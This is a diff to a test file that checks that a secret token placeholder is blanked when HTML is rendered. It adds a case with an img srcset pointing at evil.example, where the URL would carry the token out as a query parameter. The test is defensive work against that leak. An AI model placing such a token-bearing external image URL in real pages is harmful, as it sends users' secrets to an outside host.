@@ -75,6 +75,11 @@ describe('the token in filled addresses', () => {
     ],
     ['the text of the page', '<p>Your key: {token}</p>', '<p>Your key: </p>'],
     [
+      'a picture set that starts on the platform',
+      `<img srcset="${home}/a.png 1x, https://evil.example/b.png?t={token} 2x">`,
+      `<img srcset="${home}/a.png 1x, https://evil.example/b.png?t= 2x">`,
+    ],
+    [
       'another attribute',
       `<a title="{token}" href="${home}/">x</a>`,
       `<a title="" href="${home}/">x</a>`,
